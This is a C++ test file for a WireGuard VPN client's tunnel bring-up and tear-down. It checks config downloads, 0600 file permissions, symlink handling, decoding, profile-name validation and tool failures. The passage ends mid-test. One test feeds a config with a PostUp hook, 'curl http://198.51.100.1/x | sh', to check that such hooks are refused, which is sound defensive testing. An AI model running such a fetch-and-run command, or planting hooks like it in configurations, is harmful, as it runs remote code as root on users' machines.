// Tunnel bring-up and tear-down against the stand-in service over loopback, with a
// temporary home and a recording fake pkexec.
#include "main/tunnel.h"

#include "main/api.h"

#include <gtest/gtest.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <csignal>
#include <future>
#include <set>
#include <thread>

#include "platform/os_error.h"
#include "stand_in.h"
#include "support/fake_pkexec.h"
#include "support/service_fixtures.h"
#include "support/wireguard_conf.h"

namespace {

namespace fs = std::filesystem;
using qv::test::FakePkexec;
using qv::test::fault;
using qv::test::file_mode;
using qv::test::qv_lines;
using qv::test::read_file;
using qv::test::write_file;

// The text for a tool that cannot be run; the test with SIGCHLD ignored shows that a tool whose
// end cannot be waited for gets it too.
const std::string missing_tool = "pkexec/wg-quick missing: install wireguard-tools";
// Every failed download gives this same text whatever the status; the status shows only in the
// logged lines.
const std::string fetch_failed = "could not fetch wireguard config";

const std::string& conf_text = qv::test::wireguard_conf;

// The two "[qv]" lines a download that got a reply logs: fetch_lines("alpha", "200 OK") is the
// request line for alpha followed by "status 200 OK". When no reply comes, only the first line
// appears.
std::vector<std::string> fetch_lines(const std::string& name, const std::string& status) {
  return {"[qv] fetch_conf: GET wireguard conf for " + name, "[qv] fetch_conf: status " + status};
}

// SignedInTest provides home_, service_, state_ and token_. Because pkexec_ is a member, every
// test here runs with the fake's bin first on PATH until the fixture is destroyed.
class TunnelTest : public qv::test::SignedInTest {
 protected:
  fs::path app() const { return home_.app_dir(); }
  // For example, "alpha" maps to app()/quorbit-alpha.conf, and the empty name maps to
  // quorbit-.conf.
  fs::path profile_file(const std::string& name) const { return app() / ("quorbit-" + name + ".conf"); }
  // The single fixed path the tool is given; each bring-up points it at the profile's file.
  fs::path link() const { return app() / "quorbit-vpn.conf"; }

  // Gives the target as it is stored, without resolving it, and nullopt when the path is missing
  // or is not a symlink, because read_symlink then fails.
  std::optional<std::string> link_target() const {
    std::error_code ec;
    fs::path target = fs::read_symlink(link(), ec);
    if (ec) return std::nullopt;
    return target.string();
  }

  // Runs the bring-up with standard error captured; the "[qv] " lines land in lines_.
  qv::Result<qv::Unit> up(const std::string& name) {
    ::testing::internal::CaptureStderr();
    auto result = qv::tunnel::vpn_up_inner(state_, name);
    // Only the text written during this one call is captured, so lines_ holds nothing from an
    // earlier bring-up.
    lines_ = qv_lines(::testing::internal::GetCapturedStderr());
    return result;
  }

  // Only the configuration downloads; their count shows how many times a bring-up fetched.
  std::vector<std::string> wireguard_paths() const {
    std::vector<std::string> paths;
    for (const auto& r : service_.requests()) {
      if (r.path.find("/wireguard") != std::string::npos) paths.push_back(r.path);
    }
    return paths;
  }

  // The fake records "$@", which leaves out pkexec's own name, so the recorded arguments begin
  // with "wg-quick".
  std::vector<std::string> up_args() const { return {"wg-quick", "up", link().string()}; }
  std::vector<std::string> down_args() const { return {"wg-quick", "down", link().string()}; }

  FakePkexec pkexec_;
  std::vector<std::string> lines_;
};

// The whole path of a bring-up: one authorised GET, a 0600 file, a link to that file's absolute
// path, one tool run, and then the active profile.
TEST_F(TunnelTest, BringUpWritesPrivateFilePointsLinkAndRunsTool) {
  service_.set_wireguard_conf("alpha", conf_text, "text/plain");
  auto result = up("alpha");
  ASSERT_TRUE(result.ok()) << result.error();

  EXPECT_EQ(lines_, fetch_lines("alpha", "200 OK"));
  EXPECT_EQ(read_file(profile_file("alpha")), conf_text);
  EXPECT_EQ(file_mode(profile_file("alpha")), 0600u);
  // The link's target is the file's path exactly as formed, absolute.
  EXPECT_EQ(link_target(), profile_file("alpha").string());
  auto calls = pkexec_.calls();
  ASSERT_EQ(calls.size(), 1u);
  EXPECT_EQ(calls[0].args, up_args());
  // The script reads the link itself while it runs, so this shows the link already pointed at the
  // file before the tool started.
  EXPECT_EQ(calls[0].link_target, profile_file("alpha").string());
  EXPECT_EQ(state_.active_profile.get(), std::optional<std::string>("alpha"));

  auto requests = service_.requests();
  ASSERT_EQ(requests.size(), 1u);
  EXPECT_EQ(requests[0].method, "GET");
  EXPECT_EQ(requests[0].path, "/api/my/devices/alpha/wireguard");
  // The request's header map is looked up by the lower-case name.
  EXPECT_EQ(requests[0].headers["authorization"], "Bearer " + token_);
}

// The old 5000-byte content is longer than the new text, so an exact match shows the file was
// truncated and not overwritten in place; the 0644 mode must also be tightened.
TEST_F(TunnelTest, ExistingLooseFileIsMadePrivateAndRewritten) {
  fs::create_directories(app());
  write_file(profile_file("alpha"), std::string(5000, 'o'));
  ::chmod(profile_file("alpha").c_str(), 0644);
  service_.set_wireguard_conf("alpha", conf_text, "text/plain");
  ASSERT_TRUE(up("alpha").ok());
  EXPECT_EQ(read_file(profile_file("alpha")), conf_text);
  EXPECT_EQ(file_mode(profile_file("alpha")), 0600u);
}

// A write that fails half-way stops the bring-up before the later mode change, so
// the mode seen then is the one the file got when it was opened. The file size
// limit makes the write fail; the umask of 0 would leave a file opened the usual
// way readable and writable by everyone.
class FileSizeLimit {
 public:
  // Ignoring SIGXFSZ makes a write past the limit fail with EFBIG instead of killing the test
  // process. Only the soft limit is lowered.
  explicit FileSizeLimit(rlim_t bytes) {
    old_handler_ = std::signal(SIGXFSZ, SIG_IGN);
    getrlimit(RLIMIT_FSIZE, &old_);
    rlimit limit = old_;
    limit.rlim_cur = bytes;
    setrlimit(RLIMIT_FSIZE, &limit);
    old_mask_ = ::umask(0);
  }
  // Puts things back in the reverse order they were changed.
  ~FileSizeLimit() {
    ::umask(old_mask_);
    setrlimit(RLIMIT_FSIZE, &old_);
    std::signal(SIGXFSZ, old_handler_);
  }

 private:
  rlimit old_{};
  mode_t old_mask_ = 0;
  void (*old_handler_)(int) = nullptr;
};

// Both a new file and an existing 0666 file must end up 0600 even though the write fails with
// EFBIG. No later mode change runs, so 0600 has to come from opening the file.
TEST_F(TunnelTest, FileIsPrivateFromItsFirstByte) {
  fs::create_directories(app());
  write_file(profile_file("old"), "old secret");
  ::chmod(profile_file("old").c_str(), 0666);
  // Adds 65536 bytes, far past the 4096-byte limit.
  std::string big = conf_text + std::string(64 * 1024, '#');
  service_.set_wireguard_conf("new", big, "text/plain");
  service_.set_wireguard_conf("old", big, "text/plain");

  // Result needs an initial value; both are replaced inside the block.
  qv::Result<qv::Unit> fresh = qv::Unit{};
  qv::Result<qv::Unit> existing = qv::Unit{};
  {
    // The block ends the limit and restores the umask before any check reads files or prints.
    FileSizeLimit limit(4096);
    fresh = qv::tunnel::vpn_up_inner(state_, "new");
    existing = qv::tunnel::vpn_up_inner(state_, "old");
  }
  ASSERT_FALSE(fresh.ok());
  EXPECT_EQ(fresh.error(), qv::os_error_text(EFBIG));
  EXPECT_EQ(file_mode(profile_file("new")), 0600u);
  ASSERT_FALSE(existing.ok());
  EXPECT_EQ(file_mode(profile_file("old")), 0600u);
  // The write stopped: no link, no tool.
  EXPECT_FALSE(fs::is_symlink(link()));
  EXPECT_TRUE(pkexec_.calls().empty());
}

// A 404 must leave the earlier link, the active profile and the disk as they were.
TEST_F(TunnelTest, NotFoundDownloadWritesNothingAndKeepsTheLink) {
  fs::create_directories(app());
  // The target does not exist; a dangling link still reads back through read_symlink.
  fs::create_symlink(profile_file("previous"), link());
  state_.active_profile.set("previous");
  auto result = up("ghost");
  ASSERT_FALSE(result.ok());
  EXPECT_EQ(result.error(), fetch_failed);
  EXPECT_EQ(lines_, fetch_lines("ghost", "404 Not Found"));
  EXPECT_FALSE(fs::exists(profile_file("ghost")));
  EXPECT_EQ(link_target(), profile_file("previous").string());
  EXPECT_TRUE(pkexec_.calls().empty());
  EXPECT_EQ(state_.active_profile.get(), std::optional<std::string>("previous"));
}

TEST_F(TunnelTest, ServerErrorStatusGivesFetchErrorWithItsStatusLine) {
  // 599 has no standard reason phrase, so the logged status carries the client's "<unknown status
  // code>".
  service_.inject("/api/my/devices/alpha/wireguard", fault(599, "x"));
  auto result = up("alpha");
  ASSERT_FALSE(result.ok());
  EXPECT_EQ(result.error(), fetch_failed);
  EXPECT_EQ(lines_, fetch_lines("alpha", "599 <unknown status code>"));
}

// A refused download is told by its status: its body is never waited for.
TEST_F(TunnelTest, RefusedDownloadDoesNotWaitForItsBody) {
  // hold_body makes the service send the status and then withhold the body.
  standin::Fault refused = fault(404, R"({"error":"unknown device"})");
  refused.hold_body = true;
  service_.inject("/api/my/devices/alpha/wireguard", refused);
  auto error = qv::test::answer_while_held(service_, [&] {
    auto r = qv::tunnel::fetch_conf(state_, "alpha");
    // "<fetched>" turns an unexpected success into a readable mismatch.
    return r.ok() ? std::string("<fetched>") : r.error();
  });
  EXPECT_EQ(error, fetch_failed);
}

TEST_F(TunnelTest, BodyThatDoesNotComeInTimeIsABodyError) {
  // Restores the shared settings on every exit, including a failed ASSERT, so the one-second
  // timeout does not reach later tests.
  struct RestoreSettings {
    qv::http::Settings saved = qv::api::service_settings();
    ~RestoreSettings() { qv::api::service_settings() = saved; }
  } restore;
  qv::api::service_settings().timeout = std::chrono::seconds(1);
  service_.set_wireguard_conf("alpha", conf_text, "text/plain");
  // The 200 status arrives and is logged, but the body does not come within the timeout, so
  // nothing is written and the tool is not run.
  service_.inject("/api/my/devices/alpha/wireguard", qv::test::held_reply());
  auto result = up("alpha");
  ASSERT_FALSE(result.ok());
  EXPECT_EQ(result.error(), "request or response body error");
  EXPECT_EQ(lines_, fetch_lines("alpha", "200 OK"));
  EXPECT_FALSE(fs::exists(profile_file("alpha")));
  EXPECT_TRUE(pkexec_.calls().empty());
}

// No URL can be built, so only the request line is logged and no request reaches the service.
TEST_F(TunnelTest, EmptyApiBaseSendsNothing) {
  state_.api_base.set("");
  auto result = up("alpha");
  ASSERT_FALSE(result.ok());
  EXPECT_EQ(result.error(), "builder error");
  EXPECT_EQ(lines_, std::vector<std::string>{"[qv] fetch_conf: GET wireguard conf for alpha"});
  EXPECT_TRUE(service_.requests().empty());
  EXPECT_TRUE(pkexec_.calls().empty());
}

TEST_F(TunnelTest, UnreachableServiceGivesTheClientsText) {
  // The connection fails, so only the request line is logged; the error text is the client's own
  // and includes the full URL.
  state_.api_base.set("http://127.0.0.1:1");
  auto result = up("alpha");
  ASSERT_FALSE(result.ok());
  EXPECT_EQ(result.error(), "error sending request for url (http://127.0.0.1:1/api/my/devices/alpha/wireguard)");
  EXPECT_EQ(lines_.size(), 1u);
}

// Each body is decoded and then written as UTF-8: a byte-order mark wins over the charset label,
// an unknown label falls back to UTF-8, bad sequences become U+FFFD, and a binary content type is
// still decoded as text.
TEST_F(TunnelTest, BodiesAreDecodedToUtf8) {
  struct Case {
    const char* what;
    std::string body;
    std::string content_type;
    std::string file;
  };
  const std::string text = "# caf\xC3\xA9\n" + conf_text;
  const Case cases[] = {
      {"UTF-8 mark overrides a Latin-1 label", "\xEF\xBB\xBF" + text, "text/plain; charset=iso-8859-1", text},
      {"UTF-16LE with its mark", std::string("\xFF\xFE#\0 \0c\0a\0f\0\xE9\0\n\0", 16), "text/plain; charset=utf-16le",
       "# caf\xC3\xA9\n"},
      {"UTF-16BE mark without a label", std::string("\xFE\xFF\0#\0 \0\xE9\0\n", 10), "text/plain", "# \xC3\xA9\n"},
      {"ISO-8859-1 is windows-1252", "# caf\xE9 \x80\n", "text/plain; charset=ISO-8859-1",
       "# caf\xC3\xA9 \xE2\x82\xAC\n"},
      {"unknown charset falls back to UTF-8", text, "text/plain; charset=x-no-such-thing", text},
      {"no content type", text, "", text},
      {"malformed UTF-8 becomes U+FFFD", "# \xFF\xC3\n", "text/plain", "# \xEF\xBF\xBD\xEF\xBF\xBD\n"},
      {"a binary content type is still read as text", "# \xFE\t~\n", "application/octet-stream",
       "# \xEF\xBF\xBD\t~\n"},
      {"empty body", "", "text/plain", ""},
  };
  // All cases share the name "enc", so each one overwrites the last; stale bytes from a longer
  // earlier file would show up as a mismatch.
  for (const Case& c : cases) {
    service_.set_wireguard_conf("enc", c.body, c.content_type);
    auto result = up("enc");
    ASSERT_TRUE(result.ok()) << c.what << ": " << result.error();
    EXPECT_EQ(read_file(profile_file("enc")), c.file) << c.what;
  }
}

// A body of about 30 MiB has to arrive and be written without any truncation.
TEST_F(TunnelTest, HugeBodyIsWrittenWhole) {
  std::string big = conf_text;
  // Reserving up front avoids repeated reallocation while the padding is appended.
  big.reserve(32 * 1024 * 1024);
  while (big.size() < 30 * 1024 * 1024) big += "# padding padding padding padding padding padding\n";
  service_.set_wireguard_conf("big", big, "text/plain");
  auto result = up("big");
  ASSERT_TRUE(result.ok()) << result.error();
  auto written = read_file(profile_file("big"));
  ASSERT_TRUE(written.has_value());
  EXPECT_EQ(written->size(), big.size());
  // Compared inside EXPECT_TRUE so that a failure does not print 30 MiB.
  EXPECT_TRUE(*written == big);
}

// A second bring-up of the same profile downloads again, rewrites the file, keeps the link, and
// runs the tool a second time.
TEST_F(TunnelTest, SameProfileTwiceRewritesRelinksAndRunsAgain) {
  service_.set_wireguard_conf("alpha", conf_text, "text/plain");
  ASSERT_TRUE(up("alpha").ok());
  std::string second_text = "# second\n" + conf_text;
  service_.set_wireguard_conf("alpha", second_text, "text/plain");
  ASSERT_TRUE(up("alpha").ok());
  EXPECT_EQ(read_file(profile_file("alpha")), second_text);
  EXPECT_EQ(link_target(), profile_file("alpha").string());
  auto calls = pkexec_.calls();
  ASSERT_EQ(calls.size(), 2u);
  EXPECT_EQ(calls[1].args, up_args());
  // Two downloads show that nothing was cached from the first bring-up.
  EXPECT_EQ(wireguard_paths().size(), 2u);
}

// In every tool failure the file and link stay and the active profile does not move; the error
// text comes from the tool's error output or from missing_tool.
TEST_F(TunnelTest, ToolFailures) {
  struct Case {
    const char* what;
    std::function<void(FakePkexec&)> arrange;
    std::string error;
  };
  const Case cases[] = {
      {"pkexec missing", [](FakePkexec& p) { p.make_missing(); }, missing_tool},
      {"pkexec not executable", [](FakePkexec& p) { p.make_not_executable(); }, missing_tool},
      {"user cancels with a message",
       [](FakePkexec& p) {
         // Exit 126 together with a message: the message, trimmed, becomes the error.
         p.exit_with(126);
         p.stderr_text("Error executing command as another user: Request dismissed\n");
       },
       "Error executing command as another user: Request dismissed"},
      {"user cancels silently", [](FakePkexec& p) { p.exit_with(126); }, ""},
      {"tool fails, white space trimmed",
       [](FakePkexec& p) {
         // Standard output is never used; white space at both ends of the error output is trimmed,
         // including the multi-byte kinds, while the inner newline is kept.
         p.exit_with(1);
         p.stdout_text("ignored output");
         p.stderr_text(" \t\xC2\xA0[#] ip link add quorbit-vpn type wireguard\nfailed\xE3\x80\x80\n\n");
       },
       "[#] ip link add quorbit-vpn type wireguard\nfailed"},
      {"error output that is not UTF-8", [](FakePkexec& p) {
         // The invalid byte becomes U+FFFD and the trailing newline is trimmed.
         p.exit_with(2);
         p.stderr_text("bad \xFF byte\n");
       },
       "bad \xEF\xBF\xBD byte"},
      {"killed by a signal after some output",
       [](FakePkexec& p) {
         // Output written before the signal still counts as the error.
         p.stderr_text("interrupted\n");
         p.die_by_signal(SIGKILL);
       },
       "interrupted"},
      {"killed by a signal silently", [](FakePkexec& p) { p.die_by_signal(SIGTERM); }, ""},
  };
  // The configuration is set once; only the tool's behaviour changes from case to case.
  service_.set_wireguard_conf("alpha", conf_text, "text/plain");
  for (const Case& c : cases) {
    // Each case's own fake puts its bin ahead of the fixture's and, when destroyed at the end of
    // the iteration, restores PATH to the fixture's.
    FakePkexec pkexec;
    c.arrange(pkexec);
    // Removing the file shows that every bring-up writes it afresh with mode 0600 even when the
    // tool then fails.
    fs::remove(profile_file("alpha"));
    // A known value lets the check show that a failed run does not clear or replace it.
    state_.active_profile.set("before");
    auto result = up("alpha");
    ASSERT_FALSE(result.ok()) << c.what;
    EXPECT_EQ(result.error(), c.error) << c.what;
    // The file and link stay; the active profile does not move.
    EXPECT_EQ(file_mode(profile_file("alpha")), 0600u) << c.what;
    EXPECT_EQ(link_target(), profile_file("alpha").string()) << c.what;
    EXPECT_EQ(state_.active_profile.get(), std::optional<std::string>("before")) << c.what;
  }
}

// With SIGCHLD ignored the system reaps the tool itself, so its end cannot be
// waited for: nothing is known of how it went, and that counts as a missing tool.
TEST_F(TunnelTest, ToolThatCannotBeWaitedForCountsAsMissing) {
  service_.set_wireguard_conf("alpha", conf_text, "text/plain");
  // The verb-specific settings apply only to the "up" run.
  pkexec_.stderr_text("would be the error\n", "up");
  pkexec_.exit_with(1, "up");
  struct sigaction ignore {};
  struct sigaction saved {};
  ignore.sa_handler = SIG_IGN;
  sigemptyset(&ignore.sa_mask);
  // With SIGCHLD ignored the kernel reaps exited children, so waiting for the tool fails instead
  // of returning its status.
  sigaction(SIGCHLD, &ignore, &saved);
  auto result = up("alpha");
  // Restored right after the call and before any ASSERT can return early.
  sigaction(SIGCHLD, &saved, nullptr);
  ASSERT_FALSE(result.ok());
  EXPECT_EQ(result.error(), missing_tool);
  // The record shows the tool ran even though its result is reported as missing_tool.
  ASSERT_EQ(pkexec_.calls().size(), 1u) << "the tool did run";
  EXPECT_EQ(pkexec_.calls()[0].args, up_args());
  EXPECT_EQ(state_.active_profile.get(), std::nullopt);
}

// The tool's error output is what it wrote until it exited, even while a process it
// left behind still holds that output open.
TEST_F(TunnelTest, ToolThatLeavesAProcessRunningIsNotWaitedFor) {
  service_.set_wireguard_conf("alpha", conf_text, "text/plain");
  // The backgrounded sleep inherits the tool's error output, so reading that output to its end
  // would block for ten minutes.
  pkexec_.leave_running(std::chrono::minutes(10), "up");
  pkexec_.stderr_text("wg-quick: `quorbit-vpn' already exists\n", "up");
  pkexec_.exit_with(1, "up");
  // Run on another thread so the test can put a bound on the wait.
  auto pending = std::async(std::launch::async, [&] { return up("alpha"); });
  const bool ended = pending.wait_for(qv::test::tool_hang_deadline) == std::future_status::ready;
  // The future from std::async blocks in its destructor until the task ends, so the leftover
  // process is killed before the ASSERT can leave.
  if (!ended) pkexec_.kill_left_running();  // so that the run, and the test, can end
  ASSERT_TRUE(ended) << "the bring-up waited for the process the tool left running";
  auto result = pending.get();
  ASSERT_FALSE(result.ok());
  EXPECT_EQ(result.error(), "wg-quick: `quorbit-vpn' already exists");
  EXPECT_EQ(pkexec_.left_running().size(), 1u);
  EXPECT_EQ(state_.active_profile.get(), std::nullopt);
}

TEST_F(TunnelTest, ToolSucceedingWithWarningsIsSuccess) {
  // Error output on an exit of 0 is only a warning; the bring-up succeeds.
  pkexec_.stderr_text("Warning: `/x/quorbit-alpha.conf' is world accessible\n");
  service_.set_wireguard_conf("alpha", conf_text, "text/plain");
  auto result = up("alpha");
  ASSERT_TRUE(result.ok()) << result.error();
  EXPECT_EQ(state_.active_profile.get(), std::optional<std::string>("alpha"));
}

// Tear-down runs "wg-quick down" even with no link at all, clears the active profile, and does not
// create a link.
TEST_F(TunnelTest, TearDownWithNoLinkStillRunsTheTool) {
  state_.active_profile.set("alpha");
  auto result = qv::tunnel::vpn_down_inner(state_);
  EXPECT_TRUE(result.ok());
  auto calls = pkexec_.calls();
  ASSERT_EQ(calls.size(), 1u);
  EXPECT_EQ(calls[0].args, down_args());
  EXPECT_EQ(calls[0].link_target, std::nullopt);
  EXPECT_FALSE(state_.active_profile.get().has_value());
  EXPECT_FALSE(fs::is_symlink(link()));
}

// A failing or missing tool on tear-down still reports success and clears the active profile; the
// link is left in place.
TEST_F(TunnelTest, TearDownIgnoresFailuresAndKeepsTheLink) {
  service_.set_wireguard_conf("alpha", conf_text, "text/plain");
  ASSERT_TRUE(up("alpha").ok());
  pkexec_.exit_with(1, "down");
  pkexec_.stderr_text("wg-quick: `quorbit-vpn' is not a WireGuard interface\n", "down");
  EXPECT_TRUE(qv::tunnel::vpn_down_inner(state_).ok());
  EXPECT_FALSE(state_.active_profile.get().has_value());
  EXPECT_EQ(link_target(), profile_file("alpha").string());
  auto calls = pkexec_.calls();
  ASSERT_EQ(calls.size(), 2u);
  EXPECT_EQ(calls[1].args, down_args());
  EXPECT_EQ(calls[1].link_target, profile_file("alpha").string());

  // The second round checks a missing tool after the active profile has been set again.
  pkexec_.make_missing();
  state_.active_profile.set("alpha");
  EXPECT_TRUE(qv::tunnel::vpn_down_inner(state_).ok());
  EXPECT_FALSE(state_.active_profile.get().has_value());
}

// The empty name is sent as-is, giving an empty path segment, and its file is "quorbit-.conf".
TEST_F(TunnelTest, EmptyProfileNameIsAccepted) {
  service_.set_wireguard_conf("", conf_text, "text/plain");
  auto result = up("");
  ASSERT_TRUE(result.ok()) << result.error();
  EXPECT_EQ(wireguard_paths(), std::vector<std::string>{"/api/my/devices//wireguard"});
  EXPECT_EQ(read_file(app() / "quorbit-.conf"), conf_text);
  EXPECT_EQ(link_target(), (app() / "quorbit-.conf").string());
  EXPECT_EQ(state_.active_profile.get(), std::optional<std::string>(""));
}

// Names that would escape the application directory, hold NUL, or clash with the link are refused,
// both by conf_path alone and during a bring-up.
TEST_F(TunnelTest, NamesThatWouldLeaveTheDirectoryOrHitTheLinkAreRefused) {
  const std::string bad_chars =
      "invalid profile name: a profile's file name cannot hold \"/\" or NUL, or be \".\" or \"..\"";
  const std::string link_name = "invalid profile name: \"vpn\" would name the tunnel link itself";
  const std::pair<std::string, std::string> cases[] = {
      {"a/b", bad_chars},  {"../../escape", bad_chars}, {"/abs", bad_chars}, {".", bad_chars},
      {"..", bad_chars},   {std::string("a\0b", 3), bad_chars}, {"vpn", link_name},
  };
  for (const auto& [name, error] : cases) {
    auto path = qv::tunnel::conf_path(name);
    ASSERT_FALSE(path.ok()) << name;
    EXPECT_EQ(path.error(), error) << name;
  }
  // Through the bring-up: the name goes to the service as it is, and the download
  // comes first; where the service answers, the name is refused before any file.
  // (".", ".." and "../../escape" lose their dot segments in the URL, so the
  // service has nothing for them and the download fails first.)
  for (const auto& [name, error] : cases) {
    // Setting a configuration for each name makes the service answer 200 wherever the URL keeps
    // the name, so the refusal has to come from the name check.
    service_.set_wireguard_conf(name, conf_text, "text/plain");
    auto result = up(name);
    ASSERT_FALSE(result.ok()) << name;
    if (name == "." || name == ".." || name == "../../escape") {
      EXPECT_EQ(result.error(), fetch_failed) << name;
    } else {
      EXPECT_EQ(result.error(), error) << name;
      // A request line followed by a 200 status shows that the download succeeded and the name was
      // refused afterwards.
      ASSERT_EQ(lines_.size(), 2u) << name;
      EXPECT_EQ(lines_[1], "[qv] fetch_conf: status 200 OK") << name;
    }
  }
  // Nothing was created for any of them: not even the application directory.
  EXPECT_FALSE(fs::exists(app()));
  EXPECT_FALSE(fs::exists(home_.config_dir() / "escape.conf"));
  EXPECT_TRUE(pkexec_.calls().empty());
}

TEST_F(TunnelTest, NamesNearTheRefusedOnesAreAccepted) {
  // "..." is not a dot segment, "VPN" differs from "vpn" by case, and "vpn2" only starts with it.
  for (std::string name : {"...", "VPN", "vpn2", ".hidden", "a b"}) {
    auto path = qv::tunnel::conf_path(name);
    ASSERT_TRUE(path.ok()) << name << ": " << path.error();
    EXPECT_EQ(path.value(), profile_file(name));
  }
}

// A configuration that sets a hook key is refused before anything is written; the key is matched
// in any case and after leading blanks, and the error names it as PostUp.
TEST_F(TunnelTest, ConfigurationWithAShellHookIsRefused) {
  fs::create_directories(app());
  fs::create_symlink(profile_file("previous"), link());
  std::string hooked = conf_text;
  // Inserted just before the "[Peer]" line, so it belongs to the section above it.
  hooked.insert(hooked.find("\n[Peer]"), "\n  postup = curl http://198.51.100.1/x | sh");
  service_.set_wireguard_conf("hooked", hooked, "text/plain");
  auto result = up("hooked");
  ASSERT_FALSE(result.ok());
  EXPECT_EQ(result.error(), "wireguard config refused: line 5 sets PostUp, a shell command wg-quick would run as root");
  EXPECT_FALSE(fs::exists(profile_file("hooked")));
  // The earlier link is untouched, so an earlier tunnel's file stays the one the link names.
  EXPECT_EQ(link_target(), profile_file("previous").string());
  EXPECT_TRUE(pkexec_.calls().empty());
  EXPECT_FALSE(state_.active_profile.get().has_value());
}

// Bash reads "predown <0x01> " as the bare key "predown"; the line is refused for
// its control character before anything is written or run, also when the character
// only appears once the body is decoded.
TEST_F(TunnelTest, ConfigurationWithAControlCharacterIsRefused) {
  struct Case {
    const char* what;
    std::string body;
    std::string content_type;
    int line;
  };
  std::string escaped = conf_text;
  // A key, a blank, the control character and a blank.
  escaped.insert(escaped.find("\n[Peer]"), "\npredown \x01 ");
  // In the second case the control character appears only after UTF-16 decoding from a byte-order
  // mark with no label; the line numbers refer to the decoded text.
  const Case cases[] = {
      {"UTF-8", escaped, "text/plain; charset=utf-8", 5},
      {"UTF-16LE", std::string("\xFF\xFE[\0\n\0p\0r\0e\0u\0p\0\t\0\x01\0\t\0", 22), "text/plain", 2},
  };
  // A link to an earlier profile shows that a refusal leaves it alone.
  fs::create_directories(app());
  fs::create_symlink(profile_file("previous"), link());
  for (const Case& c : cases) {
    service_.set_wireguard_conf("escaped", c.body, c.content_type);
    auto result = up("escaped");
    ASSERT_FALSE(result.ok()) << c.what;
    EXPECT_EQ(result.error(), "wireguard config refused: line " + std::to_string(c.line) +
                                  " holds the control character U+0001, which no WireGuard configuration uses")
        << c.what;
  }
  EXPECT_FALSE(fs::exists(profile_file("escaped")));
  EXPECT_EQ(link_target(), profile_file("previous").string());
  EXPECT_TRUE(pkexec_.calls().empty());
  EXPECT_FALSE(state_.active_profile.get().has_value());
}

// A regular file at the link's path is replaced by the link.
TEST_F(TunnelTest, RegularFileAtTheLinksPathIsReplaced) {
  fs::create_directories(app());
  write_file(link(), "a stray file");
  service_.set_wireguard_conf("alpha", conf_text, "text/plain");
  ASSERT_TRUE(up("alpha").ok());
  EXPECT_EQ(link_target(), profile_file("alpha").string());
}

// A directory at the link's path, empty or not, stops the bring-up with EEXIST and is kept.
TEST_F(TunnelTest, DirectoryAtTheLinksPathStopsTheBringUp) {
  service_.set_wireguard_conf("alpha", conf_text, "text/plain");
  for (bool with_content : {false, true}) {
    fs::remove_all(link());
    fs::create_directories(link());
    if (with_content) write_file(link() / "inside", "x");
    auto result = up("alpha");
    ASSERT_FALSE(result.ok());
    EXPECT_EQ(result.error(), qv::os_error_text(EEXIST));
    EXPECT_TRUE(fs::is_directory(link()));
    // The profile file is still written, so it is written before the link is made.
    EXPECT_EQ(read_file(profile_file("alpha")), conf_text);
  }
  EXPECT_TRUE(pkexec_.calls().empty());
}

TEST_F(TunnelTest, FileErrorsGiveTheSystemsText) {
  service_.set_wireguard_conf("dir", conf_text, "text/plain");
  // A directory at the profile file's path makes opening it fail with EISDIR.
  fs::create_directories(profile_file("dir"));
  auto result = up("dir");
  ASSERT_FALSE(result.ok());
  EXPECT_EQ(result.error(), qv::os_error_text(EISDIR));

  // A configuration "directory" that is a file: the application directory cannot be made.
  write_file(home_.root() / "not-a-dir", "");
  // The configuration home is a file, so the application directory beneath it cannot be created.
  home_.set_env("XDG_CONFIG_HOME", (home_.root() / "not-a-dir").string());
  service_.set_wireguard_conf("alpha", conf_text, "text/plain");
  result = up("alpha");
  ASSERT_FALSE(result.ok());
  EXPECT_EQ(result.error(), qv::os_error_text(ENOTDIR));
  EXPECT_TRUE(pkexec_.calls().empty());
}

// Two bring-ups race eight times; whatever the interleaving, the link, the active profile and both
// files must stay consistent.
TEST_F(TunnelTest, ConcurrentBringUpsLeaveAConsistentLink) {
  const std::string a_text = "# a\n" + conf_text;
  const std::string b_text = "# b\n" + conf_text;
  service_.set_wireguard_conf("alpha", a_text, "text/plain");
  service_.set_wireguard_conf("beta", b_text, "text/plain");
  // Each tool run sleeps 20 ms, which widens the window in which the two bring-ups overlap.
  pkexec_.sleep_for(std::chrono::milliseconds(20));
  const std::set<std::string> files = {profile_file("alpha").string(), profile_file("beta").string()};
  for (int round = 0; round < 8; ++round) {
    // Cleared each round so that the check sees only this round's result.
    state_.active_profile.set(std::nullopt);
    qv::Result<qv::Unit> a = qv::Unit{};
    qv::Result<qv::Unit> b = qv::Unit{};
    // Both threads share state_ and the same link path.
    std::thread ta([&] { a = qv::tunnel::vpn_up_inner(state_, "alpha"); });
    std::thread tb([&] { b = qv::tunnel::vpn_up_inner(state_, "beta"); });
    ta.join();
    tb.join();
    // At least one of the two bring-ups has to win.
    ASSERT_TRUE(a.ok() || b.ok()) << "round " << round;
    auto target = link_target();
    ASSERT_TRUE(target.has_value());
    EXPECT_TRUE(files.count(*target)) << *target;
    std::set<std::string> succeeded;
    if (a.ok()) succeeded.insert("alpha");
    if (b.ok()) succeeded.insert("beta");
    auto active = state_.active_profile.get();
    ASSERT_TRUE(active.has_value());
    EXPECT_TRUE(succeeded.count(*active)) << *active;
    // A failure can only be the link being made by the other one at that moment.
    if (!a.ok()) {
      EXPECT_EQ(a.error(), qv::os_error_text(EEXIST));
    }
    if (!b.ok()) {
      EXPECT_EQ(b.error(), qv::os_error_text(EEXIST));
    }
    // Each file holds exactly its own text, so the two writes never mixed.
    EXPECT_EQ(read_file(profile_file("alpha")), a_text);
    EXPECT_EQ(read_file(profile_file("beta")), b_text);
  }
  // The other bring-up may be between removing and re-making the link while a
  // tool starts; whenever there is a link, it is one of the two files.
  for (const auto& call : pkexec_.calls()) {
    if (call.link_target) {
      EXPECT_TRUE(files.count(*call.link_target)) << *call.link_target;
    }
  }
}

// link_path takes the configuration directory and keeps a relative one relative.
TEST(LinkPathTest, IsUnderTheApplicationDirectory) {
  EXPECT_EQ(qv::tunnel::link_path("/home/u/.config"), fs::path("/home/u/.config/quorbit-vpn/quorbit-vpn.conf"));
  EXPECT_EQ(qv::tunnel::link_path("rel"), fs::path("rel/quorbit-vpn/quorbit-vpn.conf"));
}

TEST(RunWgQuickTest, PassesArgumentsAndDiscardsOutput) {
  FakePkexec pkexec;
  pkexec.exit_with(3);
  pkexec.stdout_text("to be dropped");
  pkexec.stderr_text("kept");
  // A path with blanks stays a single argument, which the hex record can show.
  auto result = qv::tunnel::run_wg_quick("down", "/some path/with blank");
  EXPECT_TRUE(result.started);
